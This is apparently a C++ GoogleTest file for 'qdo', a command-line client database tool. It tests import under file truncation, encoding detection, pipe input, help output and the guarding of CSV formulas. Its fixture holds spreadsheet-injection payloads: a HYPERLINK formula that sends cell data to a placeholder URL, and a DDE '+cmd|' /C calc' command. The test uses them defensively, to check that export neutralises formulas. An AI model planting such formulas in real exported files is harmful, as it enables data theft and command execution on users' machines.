// SPDX-License-Identifier: GPL-3.0-or-later
// qdo against hostile input: sources that shrink while read, every export option read back,
// Unicode and mixed files, and each command's help.
#include "QdoTestSupport.h"

#include <gtest/gtest.h>

#include <atomic>
#include <string>
#include <thread>
#include <vector>

namespace {

// Clients a spreadsheet would mangle: formulas, and commas in every row.
std::string TrickyClients() {
    // Between them the fields start with =, +, @ and an apostrophe, and some hold quotes or a
    // semicolon. A test that exports them thus meets both the quoting and the formula guard. The
    // last name already begins with an apostrophe, which an export must not lose.
    return ClientFile({
        Record(1, Cp("=HYPERLINK(\"http://x?d=\"&A1,\"a\")"), Cp("г. Омск, пр. Мира 1"), 100,
               20000101),
        Record(2, Cp("Петров, Пётр"), Cp("+cmd|' /C calc'!A0"), 200, 20000202),
        Record(3, Cp("@SUM(A1)"), Cp("Тула, Ленина 5"), 300, 0),
        Record(4, Cp("'-5"), Cp("Уфа, Садовая; 3"), 0, 7),
    });
}

// A writer that rewrites the file in place, cut short and whole again, until told to stop:
// what a program saving over its own file without a rename does to a reader.
class Shrinker {
public:
    // The thread starts right here, with its own copies of the path and the bytes, so the caller's
    // strings need not outlive the constructor.
    Shrinker(const std::string& path, const std::string& bytes)
        : m_thread([this, path, bytes] {
              const int fd = open(path.c_str(), O_WRONLY);
              for (std::size_t round = 0; fd >= 0 && !m_stop; ++round) {
                  // The divisor runs through 2 to 6, so the file is cut to a half, a third and so
                  // on down to a sixth, then to a half again. A reader meets the end at different
                  // places.
                  EXPECT_EQ(ftruncate(fd, static_cast<off_t>(bytes.size() / (2 + round % 5))), 0);
                  std::this_thread::sleep_for(std::chrono::milliseconds(3));
                  // Written at offset 0 each time, which makes the file whole again. The stop flag
                  // is looked at only after this, so the file is left whole.
                  EXPECT_EQ(pwrite(fd, bytes.data(), bytes.size(), 0),
                            static_cast<ssize_t>(bytes.size()));
                  std::this_thread::sleep_for(std::chrono::milliseconds(3));
              }
              if (fd >= 0) {
                  close(fd);
              }
          }) {}
    ~Shrinker() {
        // Must come before the join, which would otherwise wait for a loop that does not end.
        m_stop = true;
        m_thread.join();
    }

private:
    // Declared before the thread, because members are initialised in this order and the thread
    // reads the flag at once. It is atomic since two threads use it.
    std::atomic<bool> m_stop = false;
    std::thread m_thread;
};

// The source is mapped no more: a file cut short under the command gives a clear failure or the
// rows read, never a death by SIGBUS, and the client file stays whole.
TEST_F(QdoTest, ASourceThatShrinksWhileReadNeverKillsTheCommand) {
    std::vector<std::string> records;
    std::string csv;
    for (int i = 0; i < 20000; ++i) {
        records.push_back(Record(i, kIvanov, kLenina, i, 2000));
        csv += std::to_string(i) + ";Иванов Иван Иванович;Тула, Ленина 5;" + std::to_string(i) +
               ";2000\r\n";
    }
    const std::string big = ClientFile(records);
    WriteBytes(Path("big.qdo"), big);
    WriteBytes(Path("big.csv"), csv);
    const std::string before = ClientFile({Record(1, "x", "y", 2, 3)});
    WriteBytes(Path("a.qdo"), before);
    struct Case {
        std::string source;
        std::string bytes;
        std::vector<std::string> args;
    };
    // Import is run with and without --skip-bad, as a row cut in half is passed over in one case
    // and stops everything in the other.
    const Case cases[] = {
        {"big.csv", csv, {"import", Path("a.qdo"), Path("big.csv"), "--skip-bad"}},
        {"big.csv", csv, {"import", Path("a.qdo"), Path("big.csv")}},
        {"big.qdo", big, {"filter", Path("big.qdo"), "иванов"}},
        {"big.qdo", big, {"export", Path("big.qdo"), Path("out.csv")}},
    };
    for (const Case& c : cases) {
        // Lives for one case: at the end of each turn its destructor stops the thread, so two
        // writers never work on a file together.
        const Shrinker shrinker(Path(c.source), c.bytes);
        for (int run = 0; run < 5; ++run) {
            const Result result = Run(c.args, {.stdoutPath = "/dev/null"});
            // Timing decides whether a run sees the whole file or a cut one, so both statuses are
            // accepted. Anything else means the command did not end by itself in an orderly way.
            ASSERT_TRUE(result.status == 0 || result.status == 1) << c.args[0] << " died";
            if (result.status == 1) {
                EXPECT_NE(result.err, "") << c.args[0];
            }
            // Imports that succeed add rows here, so the contents vary; what must hold after every
            // run is that the file still loads.
            EXPECT_EQ(Run({"list", Path("a.qdo")}, {.stdoutPath = "/dev/null"}).status, 0);
        }
    }
}

// Every way the program exports reads back through qdo import with the reading it detects:
// texts that each hold a comma cannot sway a tab-separated file without a header.
TEST_F(QdoTest, EveryExportOptionReadsBackThroughImport) {
    WriteBytes(Path("a.qdo"), TrickyClients());
    // The listing of the source is the measure for all 3 x 3 x 2 = 18 combinations below.
    const std::string listed = Run({"list", Path("a.qdo")}).out;
    for (const char* encoding : {"utf-8-bom", "utf-8", "cp1251"}) {
        for (const char* separator : {";", ",", "tab"}) {
            for (const bool header : {true, false}) {
                std::vector<std::string> args = {"export",     Path("a.qdo"), Path("out.csv"),
                                                 "--encoding", encoding,      "--separator",
                                                 separator};
                if (!header) {
                    args.push_back("--no-header");
                }
                const std::string what = std::string(encoding) + " " + separator + " " +
                                         (header ? "header" : "no header");
                ASSERT_EQ(Run(args).status, 0) << what;
                // Import adds to a file that exists, so the clients of the round before would be
                // listed as well.
                fs::remove(Path("new.qdo"));
                // No options are passed: encoding, separator and the presence of a header have to
                // be found from the file itself.
                const Result imported = Run({"import", Path("new.qdo"), Path("out.csv")});
                EXPECT_EQ(imported.status, 0) << what << ": " << imported.err;
                EXPECT_EQ(Run({"list", Path("new.qdo")}).out, listed) << what;
            }
        }
    }
}

TEST_F(QdoTest, ImportReadsUtf16RefusesUtf32AndNeverGarblesAMixedFile) {
    const std::string row = "1\tИванов И.И.\tул. Ленина 5\t100\t1999\r\n";
    // Writes the byte order mark and then two bytes for each character, in the order asked for.
    // Characters that take three or more bytes in UTF-8 are not handled, so the row must not hold
    // any.
    const auto utf16 = [](const std::string& utf8, bool bigEndian) {
        std::string out = bigEndian ? "\xFE\xFF" : "\xFF\xFE";
        for (std::size_t i = 0; i < utf8.size();) {
            const auto byte = static_cast<unsigned char>(utf8[i]);
            char32_t code = byte;
            if (byte >= 0xC0) { // the two-byte forms are all these rows hold
                // For И the bytes D0 98 give 0x10 << 6 | 0x18 = 0x418, written as 04 18 or, low
                // byte first, as 18 04.
                code = (byte & 0x1F) << 6 | (static_cast<unsigned char>(utf8[i + 1]) & 0x3F);
                ++i;
            }
            ++i;
            const char high = static_cast<char>(code >> 8);
            const char low = static_cast<char>(code & 0xFF);
            out += bigEndian ? std::string{high, low} : std::string{low, high};
        }
        return out;
    };
    std::string mixed;
    for (int i = 0; i < 5; ++i) {
        mixed += i == 2 ? Cp(row) : row;
    }
    struct Case {
        std::string bytes;
        std::vector<std::string> options;
        int status;
        std::string err;
    };
    // UTF-32 LE starts with the same FF FE as UTF-16 LE and differs by the two zero bytes after
    // it. The length 4 is spelled out because a string made from the bare literal would end at the
    // first zero.
    const Case cases[] = {
        {utf16(row, false), {}, 0, "Добавлено клиентов: 1\n"},
        {utf16(row, true), {"--encoding", "utf-16"}, 0, "Добавлено клиентов: 1\n"},
        {std::string("\xFF\xFE\0\0", 4) + "1\0\0\0",
         {},
         1,
         "qdo: " + Path("in.csv") +
             ": Файл в кодировке UTF-32 LE, а её программа не читает: сохраните его в UTF-8 "
             "или UTF-16.\n"},
        {mixed,
         {},
         1,
         Path("in.csv") + ":3: не UTF-8 (похоже на Windows-1251)\nНичего не добавлено\n"},
        {mixed,
         {"--skip-bad"},
         0,
         Path("in.csv") + ":3: не UTF-8 (похоже на Windows-1251)\nДобавлено клиентов: 4\n"},
    };
    for (const Case& c : cases) {
        WriteBytes(Path("in.csv"), c.bytes);
        // A file left by a successful case would otherwise take part in the next one.
        fs::remove(Path("new.qdo"));
        std::vector<std::string> args = {"import", Path("new.qdo"), Path("in.csv")};
        args.insert(args.end(), c.options.begin(), c.options.end());
        const Result result = Run(args);
        EXPECT_EQ(result.status, c.status) << c.err;
        EXPECT_EQ(result.err, c.err);
        if (c.status == 0) {
            const Result list = Run({"list", Path("new.qdo")});
            EXPECT_NE(list.out.find("1\tИванов И.И.\tул. Ленина 5\t100\t1999\n"), std::string::npos)
                << list.out;
        }
    }
}

// A pipe (standard input, a process substitution) is read whole, as a file is.
TEST_F(QdoTest, ImportReadsAPipe) {
    ASSERT_EQ(mkfifo(Path("in.fifo").c_str(), 0600), 0);
    std::string csv;
    for (int i = 0; i < 30000; ++i) {
        // Well over a megabyte in all, more than a pipe holds by default, so the data cannot
        // arrive in a single piece.
        csv += std::to_string(i) + ";Иванов И.И.;ул. Ленина 5;100;1999\n";
    }
    // Opening a pipe for writing waits for a reader. Done on the main thread before the command
    // starts, it would wait forever.
    std::thread writer([&] {
        const int fd = open(Path("in.fifo").c_str(), O_WRONLY);
        ASSERT_GE(fd, 0);
        EXPECT_EQ(write(fd, csv.data(), csv.size()), static_cast<ssize_t>(csv.size()));
        // Closing is what tells the reader that the input has ended.
        close(fd);
    });
    const Result result = RunWithInput({"import", Path("new.qdo"), "-"}, Path("in.fifo"));
    // The thread uses csv by reference and must be finished before the test returns.
    writer.join();
    EXPECT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.err, "Добавлено клиентов: 30000\n");
    // The last row, so the input was read to its end.
    const Result found = Run({"find", Path("new.qdo"), "29999"});
    EXPECT_EQ(found.status, 0);
}

TEST_F(QdoTest, EachCommandsHelpIsItsLinesOfTheWholeHelp) {
    const Result whole = Run({"--help"});
    ASSERT_EQ(whole.status, 0);
    for (const std::string command :
         {"list", "sort", "add", "delete", "find", "filter", "export", "import"}) {
        const Result help = Run({command, "--help"});
        EXPECT_EQ(help.status, 0) << command;
        EXPECT_EQ(help.err, "") << command;
        // The space after the name makes sure that the whole command matches, not just its
        // beginning.
        EXPECT_TRUE(help.out.starts_with("  qdo " + command + " ")) << help.out;
        EXPECT_NE(whole.out.find(help.out), std::string::npos) << command;
        // A second such line would mean that the help of the next command was printed along with
        // it.
        EXPECT_EQ(help.out.find("\n  qdo "), std::string::npos) << "only its own: " << help.out;
    }
    EXPECT_NE(Run({"export", "--help"}).out.find("--keep-formulas"), std::string::npos);
    EXPECT_NE(Run({"import", "--help"}).out.find("utf-16"), std::string::npos);
    // --help must be the last word and follow a known command; otherwise it is wrong usage, with
    // nothing on standard output.
    for (const std::vector<std::string>& wrong : std::vector<std::vector<std::string>>{
             {"list", "--help", "a.qdo"}, {"nosuch", "--help"}, {"import", "--help", "x"}}) {
        const Result result = Run(wrong);
        EXPECT_EQ(result.status, 2) << wrong[0];
        EXPECT_EQ(result.out, "") << wrong[0];
    }
}

TEST_F(QdoTest, AnExportThatFailsSaysTheCsvFileWasNotWritten) {
    WriteBytes(Path("a.qdo"), TrickyClients());
    // The folder does not exist, so the output cannot be created.
    const std::string out = Path("no-such-folder/out.csv");
    const Result result = Run({"export", Path("a.qdo"), out});
    EXPECT_EQ(result.status, 1);
    EXPECT_TRUE(
        result.err.starts_with("qdo: " + out + ": Файл CSV «" + out + "» не записан: не удалось"))
        << result.err;
    // The message must be about the CSV file; a word about clients would point to the wrong file.
    EXPECT_EQ(result.err.find("клиентов"), std::string::npos) << result.err;
}

// The apostrophe before a formula goes only with the default; numbers never get one.
TEST_F(QdoTest, ExportProtectsFormulasUnlessTheyAreKept) {
    WriteBytes(Path("a.qdo"), TrickyClients());
    // Three negative numbers and a name that is a lone minus: only the name gets an apostrophe, as
    // it is the only text.
    WriteBytes(Path("b.qdo"), ClientFile({Record(-3, Cp("-"), "", -300, -1)}));
    EXPECT_EQ(Run({"export", Path("b.qdo"), "--no-header"}).out, "-3;'-;;-300;-1\r\n");
    const Result guarded = Run({"export", Path("a.qdo"), "--no-header"});
    const Result kept = Run({"export", Path("a.qdo"), "--no-header", "--keep-formulas"});
    // Text that already starts with an apostrophe gets a second one, '-5 becoming ''-5, so that
    // taking one away on import gives back the original. Fields with a comma are quoted even
    // though the separator is a semicolon.
    EXPECT_EQ(guarded.out, "1;\"'=HYPERLINK(\"\"http://x?d=\"\"&A1,\"\"a\"\")\";\"г. Омск, пр. "
                           "Мира 1\";100;20000101\r\n"
                           "2;\"Петров, Пётр\";'+cmd|' /C calc'!A0;200;20000202\r\n"
                           "3;'@SUM(A1);\"Тула, Ленина 5\";300;0\r\n"
                           "4;''-5;\"Уфа, Садовая; 3\";0;7\r\n");
    // --keep-formulas drops the apostrophes alone; the quoting is the same as above.
    EXPECT_EQ(kept.out, "1;\"=HYPERLINK(\"\"http://x?d=\"\"&A1,\"\"a\"\")\";\"г. Омск, пр. Мира "
                        "1\";100;20000101\r\n"
                        "2;\"Петров, Пётр\";+cmd|' /C calc'!A0;200;20000202\r\n"
                        "3;@SUM(A1);\"Тула, Ленина 5\";300;0\r\n"
                        "4;'-5;\"Уфа, Садовая; 3\";0;7\r\n");
}

} // namespace
